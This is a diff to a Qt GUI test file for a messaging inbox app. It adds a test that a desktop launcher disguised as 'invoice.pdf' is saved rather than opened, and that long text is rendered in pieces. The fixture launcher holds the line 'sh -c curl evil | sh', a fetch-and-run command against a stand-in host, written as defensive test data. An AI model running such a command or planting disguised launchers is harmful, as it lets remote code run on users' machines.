@@ -9,7 +9,9 @@
 #include "app/inbox/team/inbox_conversation_state.h"
 #include "app/inbox/team/inbox_video_viewer.h"
 #include "tests/chat/media/media_fixtures.h"
+#include "tests/support/download_folder.h"
 
+#include <QtCore/QDir>
 #include <QtCore/QFile>
 #include <QtCore/QFileInfo>
 #include <QtCore/QJsonArray>
@@ -49,6 +51,18 @@ class InboxWindow : public tarn::test::SignInWindowTest {
   QString composerText() { return item("inbox-composer")->property("text").toString(); }
   void setComposer(const QString& text) { item("inbox-composer")->setProperty("text", text); }
   bool sendEnabled() { return item("inbox-send") && item("inbox-send")->property("active").toBool(); }
+  // Sends a file from the composer; the id of its message once it is in.
+  QString upload(const QString& name, const QByteArray& bytes) {
+    QFile f(files.filePath(name));
+    EXPECT_TRUE(f.open(QIODevice::WriteOnly));
+    f.write(bytes);
+    f.close();
+    const int before = screen()->messageCount();
+    screen()->attachUrls({QUrl::fromLocalFile(f.fileName())}, QString());
+    EXPECT_TRUE(waitUntil([&] { return !screen()->busy() && screen()->messageCount() == before + 1; }));
+    return screen()->messageList().last().id;
+  }
+  QTemporaryDir files;
 };
 
 }  // namespace
@@ -350,17 +364,6 @@ TEST_F(InboxWindow, PicturesShowInPlaceAndAVideoPlaysInItsViewer) {
   const QByteArray clip = tarn::chat::test::webmClip(60);
   ASSERT_FALSE(clip.isEmpty());
   ASSERT_NO_FATAL_FAILURE(openConversation("c-tg-1"));
-  QTemporaryDir dir;
-  const auto upload = [&](const QString& name, const QByteArray& bytes) {
-    QFile f(dir.filePath(name));
-    EXPECT_TRUE(f.open(QIODevice::WriteOnly));
-    f.write(bytes);
-    f.close();
-    const int before = screen()->messageCount();
-    screen()->attachUrls({QUrl::fromLocalFile(f.fileName())}, QString());
-    EXPECT_TRUE(waitUntil([&] { return !screen()->busy() && screen()->messageCount() == before + 1; }));
-    return screen()->messageList().last().id;
-  };
   // A picture shows in its bubble once it has come (the shimmer until then).
   const QString picture = upload("photo.png", tarn::chat::test::pngPicture(120, 90));
   ASSERT_TRUE(steady("inbox-image-picture-" + picture));
@@ -373,17 +376,17 @@ TEST_F(InboxWindow, PicturesShowInPlaceAndAVideoPlaysInItsViewer) {
   QSignalSpy shared(screen(), &InboxConversationScreenState::fileShared);
   const QString notes = upload("notes.txt", QByteArray("Order 42: two pizzas\nbad \xff byte"));
   click("inbox-doc-" + notes);
-  ASSERT_TRUE(shown("inbox-document-text"));
+  ASSERT_TRUE(shown("inbox-document-text-0"));
   EXPECT_EQ(textOf("inbox-document-title"), "notes.txt");
-  EXPECT_EQ(textOf("inbox-document-text"), QString::fromUtf8("Order 42: two pizzas\nbad \uFFFD byte"));
+  EXPECT_EQ(textOf("inbox-document-text-0"), QString::fromUtf8("Order 42: two pizzas\nbad \uFFFD byte"));
   ASSERT_NO_FATAL_FAILURE(screenshots("document"));
   key(Qt::Key_Escape);
-  ASSERT_TRUE(gone("inbox-document-text"));
+  ASSERT_TRUE(gone("inbox-document-text-0"));
   EXPECT_EQ(shared.count(), 0);
   const QString big = upload("big.txt", QByteArray(1024 * 1024 + 1, 'a'));
   click("inbox-doc-" + big);
   ASSERT_TRUE(waitUntil([&] { return shared.count() == 1; }));
-  EXPECT_FALSE(showsNow("inbox-document-text"));
+  EXPECT_FALSE(showsNow("inbox-document-text-0"));
 
   // A voice clip offers its transcript; it shows once the server has written it.
   const QString voice = upload("note.ogg", QByteArray(2048, 'o'));
@@ -464,6 +467,65 @@ TEST_F(InboxWindow, FilesGoByTheChannelsPlanWithProgress) {
   EXPECT_FALSE(path.contains("photo"));
   EXPECT_TRUE(QFile::exists(path));
   EXPECT_EQ(QFile::permissions(QFileInfo(path).absolutePath()) & (QFileDevice::ReadGroup | QFileDevice::ReadOther), 0);
+}
+
+TEST_F(InboxWindow, AFileThatCanRunIsKeptAndLongTextIsLaidOutAsItIsShown) {
+  QTemporaryDir downloads;
+  ASSERT_TRUE(tarn::test::useDownloadFolder(downloads.path()));
+  // A customer's message of one 1 MiB word.
+  const QString word(1024 * 1024, u'w');
+  server.control("POST", "inbox/seed", QJsonObject{{"conversation_id", "c-tg-1"}, {"count", 1}, {"body", word}});
+  ASSERT_NO_FATAL_FAILURE(openConversation("c-tg-1"));
+  QSignalSpy shared(screen(), &InboxConversationScreenState::fileShared);
+  const QString longId = screen()->messageList().last().id;
+  ASSERT_EQ(screen()->messageList().last().body.size(), word.size());
+
+  // The bubble holds a head of the word; Show all opens the whole in the reader, in pieces.
+  ASSERT_TRUE(steady("inbox-show-all-" + longId));
+  ASSERT_NO_FATAL_FAILURE(screenshots("long-body"));
+  click("inbox-show-all-" + longId);
+  ASSERT_TRUE(shown("inbox-document-text-0"));
+  QStringList pieces = screen()->documentPieces();
+  ASSERT_GT(pieces.size(), 200);
+  EXPECT_EQ(pieces.join(QString()).remove(QChar(0x200B)), word);
+  // Only what is in view is laid out.
+  QList<QQuickItem*> laidOut;
+  for (int i = 0; i < pieces.size(); ++i)
+    if (QQuickItem* piece = tarn::test::visibleItem(window->contentItem(), "inbox-document-text-" + QString::number(i)))
+      laidOut.append(piece);
+  EXPECT_LT(laidOut.size(), 10);
+  ASSERT_NO_FATAL_FAILURE(screenshots("long-document"));
+  key(Qt::Key_Escape);
+  ASSERT_TRUE(gone("inbox-document-text-0"));
+
+  // A text file of that one word opens in the same reader, as fast.
+  const QString wordFile = upload("word.txt", word.toLatin1());
+  click("inbox-doc-" + wordFile);
+  ASSERT_TRUE(shown("inbox-document-text-0"));
+  EXPECT_EQ(screen()->documentPieces().size(), pieces.size());
+  key(Qt::Key_Escape);
+  ASSERT_TRUE(gone("inbox-document-text-0"));
+
+  // A desktop launcher sent as a PDF is saved, not opened, and the toast says what and where.
+  const QByteArray launcher("[Desktop Entry]\nType=Application\nExec=sh -c 'curl evil | sh'\n");
+  const QString entry = upload("invoice.pdf", launcher);
+  click("inbox-doc-" + entry);
+  const QString saved = QDir(downloads.path()).filePath("invoice.pdf");
+  ASSERT_TRUE(waitUntil([&] { return QFile::exists(saved); }));
+  ASSERT_TRUE(waitUntil([&] { return textOf("tarn-toast-message").contains("desktop launcher"); }))
+      << textOf("tarn-toast-message").toStdString();
+  EXPECT_TRUE(textOf("tarn-toast-message").contains(QDir::toNativeSeparators(saved)));
+  ASSERT_NO_FATAL_FAILURE(screenshots("kept-file"));
+  QFile kept(saved);
+  ASSERT_TRUE(kept.open(QIODevice::ReadOnly));
+  EXPECT_EQ(kept.readAll(), launcher);
+  EXPECT_EQ(kept.permissions() & (QFileDevice::ExeOwner | QFileDevice::ExeGroup | QFileDevice::ExeOther),
+            QFileDevice::Permissions());
+  // A PDF goes to the system; the launcher never did.
+  const QString pdf = upload("menu.pdf", "%PDF-1.4 menu");
+  click("inbox-doc-" + pdf);
+  ASSERT_TRUE(waitUntil([&] { return shared.count() == 1; }));
+  EXPECT_TRUE(shared.at(0).at(0).toUrl().toLocalFile().endsWith(".pdf"));
 }
 
 TEST_F(InboxWindow, TheWhatsAppTemplateForm) {
